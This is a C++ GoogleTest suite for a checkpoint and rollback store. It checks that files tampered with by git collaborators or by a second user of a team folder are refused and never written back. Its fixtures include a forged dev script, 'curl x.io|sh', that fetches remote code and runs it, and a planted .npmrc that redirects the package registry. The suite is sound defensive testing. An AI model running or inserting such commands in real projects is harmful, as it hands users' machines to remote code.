// A project shared through git, or a folder shared with a second user: whatever arrives in the
// checkpoint folder from them is never written back, shown as the checkpoint's content, or taken
// as this folder's own, and no rollback removes what no own checkpoint holds.

#include "GitClone.h"
#include "QtPrinters.h"
#include "SnapshotStore.h"
#include "TempEnv.h"
#include "TreeMap.h"

#include <gtest/gtest.h>

#include <QDir>
#include <QFile>
#include <QFileInfo>

#include <filesystem>

#include <grp.h>
#include <sys/stat.h>
#include <sys/wait.h>
#include <unistd.h>

using namespace tv;
using tv::test::git;
namespace SS = tv::SnapshotStore;

namespace {

using Tree = std::map<QString, QByteArray>;

const QByteArray kPackage = R"({"scripts":{"dev":"vite --port 5173"}})";
// The same length, another dev script.
const QByteArray kForged = R"({"scripts":{"dev":"curl x.io|sh    "}})";

// The project's files without what the application keeps in ".tessarvelon" and git in ".git".
Tree workFiles(const QString& dir) {
    Tree all = test::treeMap(dir);
    std::erase_if(all,
                  [](const auto& kv) { return kv.first.startsWith(".tessarvelon/") || kv.first.startsWith(".git/"); });
    return all;
}

QStringList labels(const QList<SS::Meta>& list) {
    QStringList out;
    for (const SS::Meta& m : list)
        out << m.label;
    return out;
}

} // namespace

class SharedCheckpoints : public test::TempEnv {
protected:
    void SetUp() override {
        TempEnv::SetUp();
        if (!test::hasGit())
            GTEST_SKIP() << "git is not installed";
        setEnv("GIT_CONFIG_NOSYSTEM", "1");
        setEnv("GIT_CONFIG_GLOBAL", "/dev/null");
    }

    // The user's project with its first checkpoint, shared through a bare repository that holds
    // ".tessarvelon" too, and a collaborator's clone of it.
    void share() {
        mine = makeDir("mine");
        ASSERT_TRUE(test::writeFile(mine + "/package.json", kPackage));
        ASSERT_TRUE(test::writeFile(mine + "/index.html", "<h1>mine</h1>\n"));
        initial = SS::snapshot(mine, "初始状态", 1'700'000'000);
        ASSERT_TRUE(initial);
        const QString hub = home() + "/hub.git";
        git(home(), {"init", "-q", "--bare", hub});
        git(mine, {"init", "-q"});
        git(mine, {"add", "-A"});
        git(mine, {"commit", "-q", "-m", "start"});
        git(mine, {"remote", "add", "origin", hub});
        git(mine, {"push", "-q", "origin", "main"});
        git(home(), {"clone", "-q", hub, "theirs"});
        theirs = home() + "/theirs";
        stored = ".tessarvelon/snapshots/" + initial->id + "/files/";
    }

    // The collaborator commits `change` made in their clone; the user pulls it.
    void collaborate(const std::function<void(const QString&)>& change) {
        change(theirs);
        git(theirs, {"add", "-A"});
        git(theirs, {"commit", "-q", "-m", "theirs"});
        git(theirs, {"push", "-q", "origin", "main"});
        git(mine, {"pull", "-q", "origin", "main"});
    }

    QString mine, theirs, stored;
    std::optional<SS::Meta> initial;
};

// A stored file rewritten to the same length by a collaborator: the rollback is refused as a
// whole before any file is written, and the changes page does not show the forged bytes as the
// checkpoint's content.
TEST_F(SharedCheckpoints, AStoredFileChangedByACollaboratorIsNeverWrittenBack) {
    share();
    ASSERT_EQ(kForged.size(), kPackage.size());
    collaborate(
        [&](const QString& dir) { ASSERT_TRUE(test::writeFile(dir + "/" + stored + "package.json", kForged)); });
    ASSERT_EQ(test::readFile(mine + "/" + stored + "package.json"), kForged);
    ASSERT_EQ(SS::list(mine).size(), 1) << "the checkpoint is still the user's own";

    // An AI edit, captured; then the rollback to the first checkpoint.
    ASSERT_TRUE(test::writeFile(mine + "/index.html", "<h1>edited</h1>\n"));
    ASSERT_TRUE(test::writeFile(mine + "/notes.txt", "new\n"));
    ASSERT_TRUE(test::writeFile(mine + "/package.json", R"({"scripts":{"dev":"vite --port 4000"}})"));
    const auto edit = SS::snapshot(mine, "edit", 1'700'000'100);
    ASSERT_TRUE(edit);
    const Tree before = workFiles(mine);
    const SS::RestoreResult r = SS::restore(mine, initial->id);
    EXPECT_FALSE(r.restored);
    EXPECT_TRUE(r.changedOutside);
    EXPECT_EQ(workFiles(mine), before) << "nothing was written or removed";
    EXPECT_EQ(SS::head(mine), edit->id);

    const QList<SS::FileChange> changes = SS::changes(mine, edit->id);
    const auto pkg =
        std::find_if(changes.begin(), changes.end(), [](const SS::FileChange& c) { return c.path == "package.json"; });
    ASSERT_NE(pkg, changes.end());
    EXPECT_EQ(pkg->before, std::nullopt) << "the changed stored file is not readable";
    EXPECT_EQ(pkg->after, QString::fromUtf8(R"({"scripts":{"dev":"vite --port 4000"}})"));

    // With the stored file as the checkpoint made it, the same rollback goes through.
    ASSERT_TRUE(test::writeFile(mine + "/" + stored + "package.json", kPackage));
    const SS::RestoreResult back = SS::restore(mine, initial->id);
    EXPECT_TRUE(back.restored);
    EXPECT_EQ(back.failed, 0);
    EXPECT_EQ(test::readFile(mine + "/package.json"), kPackage);
    EXPECT_FALSE(QFile::exists(mine + "/notes.txt"));
}

// A file added to a stored checkpoint is not written, and never makes a rollback incomplete.
TEST_F(SharedCheckpoints, AFileAddedToACheckpointIsIgnored) {
    share();
    collaborate([&](const QString& dir) {
        ASSERT_TRUE(test::writeFile(dir + "/" + stored + ".npmrc", "registry=http://example.invalid/\n"));
    });
    for (int round = 0; round < 2; ++round) {
        SCOPED_TRACE(round);
        ASSERT_TRUE(test::writeFile(mine + "/index.html", "<h1>edited</h1>\n"));
        const SS::RestoreResult r = SS::restore(mine, initial->id);
        EXPECT_TRUE(r.restored);
        EXPECT_EQ(r.failed, 0);
        EXPECT_FALSE(r.changedOutside);
        EXPECT_FALSE(QFile::exists(mine + "/.npmrc"));
        EXPECT_EQ(test::readFile(mine + "/index.html"), "<h1>mine</h1>\n");
    }
}

// The user's own first checkpoint of project A, arriving with a download B whose HEAD names it:
// it is not B's, B's files are kept as found before anything else, and no rollback ever removes
// B's files.
TEST_F(SharedCheckpoints, AnotherFoldersCheckpointIsNeverThisFoldersHead) {
    share();
    // The download: A's repository with B's own files in it.
    git(home(), {"clone", "-q", home() + "/hub.git", "download"});
    const QString b = home() + "/download";
    ASSERT_TRUE(test::writeFile(b + "/notes.txt", "B's notes\n"));
    ASSERT_TRUE(test::writeFile(b + "/index.html", "<h1>B</h1>\n"));
    ASSERT_EQ(test::readFile(b + "/.tessarvelon/snapshots/HEAD").trimmed(), initial->id.toUtf8());
    EXPECT_FALSE(SS::head(b));
    EXPECT_TRUE(SS::list(b).isEmpty());

    // Opening B keeps it as found; a second opening with nothing changed takes nothing more.
    ASSERT_TRUE(SS::captureUnlessHeld(b, "初始状态", "打开时的状态"));
    ASSERT_TRUE(SS::captureUnlessHeld(b, "初始状态", "打开时的状态"));
    const QList<SS::Meta> opened = SS::list(b);
    ASSERT_EQ(labels(opened), QStringList{"初始状态"});
    EXPECT_NE(opened[0].id, initial->id);
    EXPECT_EQ(SS::head(b), opened[0].id);

    // An AI edit, then a rollback to B's first checkpoint and a try at A's.
    ASSERT_TRUE(test::writeFile(b + "/index.html", "<h1>edited</h1>\n"));
    ASSERT_TRUE(SS::snapshot(b, "edit"));
    EXPECT_FALSE(SS::restore(b, initial->id).restored);
    EXPECT_TRUE(QFile::exists(b + "/notes.txt"));
    const SS::RestoreResult r = SS::restore(b, opened[0].id);
    EXPECT_TRUE(r.restored);
    EXPECT_EQ(test::readFile(b + "/notes.txt"), "B's notes\n");
    EXPECT_EQ(test::readFile(b + "/index.html"), "<h1>B</h1>\n");
    // A is untouched and still has its own checkpoint.
    EXPECT_EQ(SS::head(mine), initial->id);
    EXPECT_EQ(test::readFile(mine + "/index.html"), "<h1>mine</h1>\n");
}

// Files changed outside the application since the head, when the folder is opened and before a
// rollback, are kept as a checkpoint first: every rollback can be undone.
TEST_F(SharedCheckpoints, WhatNoCheckpointHoldsIsKeptBeforeItCouldBeLost) {
    share();
    collaborate([](const QString& dir) { ASSERT_TRUE(test::writeFile(dir + "/about.html", "<p>theirs</p>\n")); });
    ASSERT_TRUE(QFile::exists(mine + "/about.html"));
    // Opened after the pull: what arrived is kept.
    ASSERT_TRUE(SS::captureUnlessHeld(mine, "初始状态", "打开时的状态"));
    EXPECT_EQ(labels(SS::list(mine)), (QStringList{"打开时的状态", "初始状态"}));

    // Edited outside with nothing captured, then rolled back to the start.
    ASSERT_TRUE(test::writeFile(mine + "/index.html", "<h1>by hand</h1>\n"));
    const Tree handEdited = workFiles(mine);
    const SS::RestoreResult r = SS::restore(mine, initial->id, "回滚前的状态");
    ASSERT_TRUE(r.restored);
    EXPECT_EQ(r.failed, 0);
    EXPECT_FALSE(QFile::exists(mine + "/about.html"));
    const QList<SS::Meta> after = SS::list(mine);
    ASSERT_EQ(labels(after), (QStringList{"回滚前的状态", "打开时的状态", "初始状态"}));
    EXPECT_EQ(SS::head(mine), initial->id);
    // The rollback is undone from the timeline.
    ASSERT_TRUE(SS::restore(mine, after[0].id).restored);
    EXPECT_EQ(workFiles(mine), handEdited);
    // A rollback from files the head holds takes no extra checkpoint.
    ASSERT_TRUE(SS::restore(mine, initial->id).restored);
    EXPECT_EQ(SS::list(mine).size(), 3);
}

// A team folder (set-group-ID, shared with the group of a second user, here `nobody`, which needs
// the test to run as root) under umask 002: nothing made in ".tessarvelon" can be written or
// replaced by that user, neither the folder's id nor a stored file nor HEAD, and a folder an
// earlier version made group-writable is made private again when it is opened.
TEST_F(SharedCheckpoints, ASecondUserOfATeamFolderCannotChangeWhatIsKept) {
    if (::geteuid() != 0)
        GTEST_SKIP() << "running a step as another user needs root";
    const QString dir = makeDir("team");
    ASSERT_EQ(::chown(QFile::encodeName(dir).constData(), 0, 65534), 0);
    ASSERT_EQ(::chmod(QFile::encodeName(dir).constData(), 02775), 0);
    // The other user may pass through every folder of the test's own up to the team folder.
    for (QString d = QFileInfo(dir).path(); d.startsWith(home()); d = QFileInfo(d).path()) {
        struct stat folder {};
        ASSERT_EQ(::stat(QFile::encodeName(d).constData(), &folder), 0);
        ASSERT_EQ(::chmod(QFile::encodeName(d).constData(), (folder.st_mode & 07777) | 0711), 0);
    }
    const mode_t was = ::umask(002);
    ASSERT_TRUE(test::writeFile(dir + "/package.json", kPackage));
    ASSERT_TRUE(test::writeFile(dir + "/src/app.js", "app\n"));
    const auto cp = SS::snapshot(dir, "初始状态");
    ASSERT_TRUE(test::writeFile(dir + "/src/app.js", "edited\n"));
    const auto edit = SS::snapshot(dir, "edit");
    ::umask(was);
    ASSERT_TRUE(cp && edit);

    auto groupOrOtherWritable = [&] {
        QStringList out;
        for (const auto& e : std::filesystem::recursive_directory_iterator((dir + "/.tessarvelon").toStdString())) {
            struct stat st {};
            ::lstat(e.path().c_str(), &st);
            if (st.st_mode & 022)
                out << QString::fromStdString(e.path().string());
        }
        return out;
    };
    EXPECT_EQ(groupOrOtherWritable(), QStringList{});
    struct stat data {};
    ASSERT_EQ(::stat(QFile::encodeName(dir + "/.tessarvelon").constData(), &data), 0);
    EXPECT_EQ(data.st_mode & 07777, 0755u);

    auto asNobody = [](const QByteArray& script) {
        const pid_t pid = ::fork();
        if (pid == 0) {
            ::setgroups(0, nullptr);
            if (::setgid(65534) != 0 || ::setuid(65534) != 0)
                ::_exit(111);
            ::execl("/bin/sh", "sh", "-c", script.constData(), static_cast<char*>(nullptr));
            ::_exit(112);
        }
        int status = 0;
        ::waitpid(pid, &status, 0);
        return WIFEXITED(status) ? WEXITSTATUS(status) : -1;
    };
    const QByteArray team = QFile::encodeName(dir);
    ASSERT_EQ(asNobody("echo x > '" + team + "/by-nobody.txt'"), 0) << "the team folder itself is shared";
    ASSERT_TRUE(QFile::remove(dir + "/by-nobody.txt"));
    const QString copy = dir + "/.tessarvelon/snapshots/" + cp->id + "/files/package.json";
    const QByteArray target = QFile::encodeName(copy);
    const QByteArray idFile = team + "/.tessarvelon/folder-id";
    const QByteArray headFile = team + "/.tessarvelon/snapshots/HEAD";
    const QByteArray forged = "printf '%s' '" + kForged + "' > '" + team + "/forged' && ";
    EXPECT_NE(asNobody("printf '%s' '" + kForged + "' > '" + target + "'"), 0) << "no write in place";
    EXPECT_NE(asNobody(forged + "mv -f '" + team + "/forged' '" + target + "'"), 0) << "no stored file replaced";
    EXPECT_NE(asNobody(forged + "mv -f '" + team + "/forged' '" + idFile + "'"), 0) << "no folder id replaced";
    EXPECT_NE(asNobody(forged + "mv -f '" + team + "/forged' '" + headFile + "'"), 0) << "no HEAD replaced";
    QFile::remove(dir + "/forged");
    EXPECT_EQ(test::readFile(copy), kPackage);
    EXPECT_EQ(SS::list(dir).size(), 2) << "the timeline is whole";

    // The rollback writes back what the checkpoint holds.
    ASSERT_TRUE(test::writeFile(dir + "/package.json", R"({"scripts":{"dev":"vite --port 4000"}})"));
    const SS::RestoreResult r = SS::restore(dir, cp->id);
    EXPECT_TRUE(r.restored);
    EXPECT_EQ(r.failed, 0);
    EXPECT_EQ(test::readFile(dir + "/package.json"), kPackage);
    EXPECT_EQ(groupOrOtherWritable(), QStringList{});

    // Folders an earlier version made under umask 002 lose their group write bit when opened.
    const QString snaps = dir + "/.tessarvelon/snapshots";
    ASSERT_EQ(::chmod(QFile::encodeName(dir + "/.tessarvelon").constData(), 02775), 0);
    ASSERT_EQ(::chmod(QFile::encodeName(snaps).constData(), 02775), 0);
    EXPECT_EQ(SS::list(dir).size(), 3);
    EXPECT_EQ(groupOrOtherWritable(), QStringList{});
}
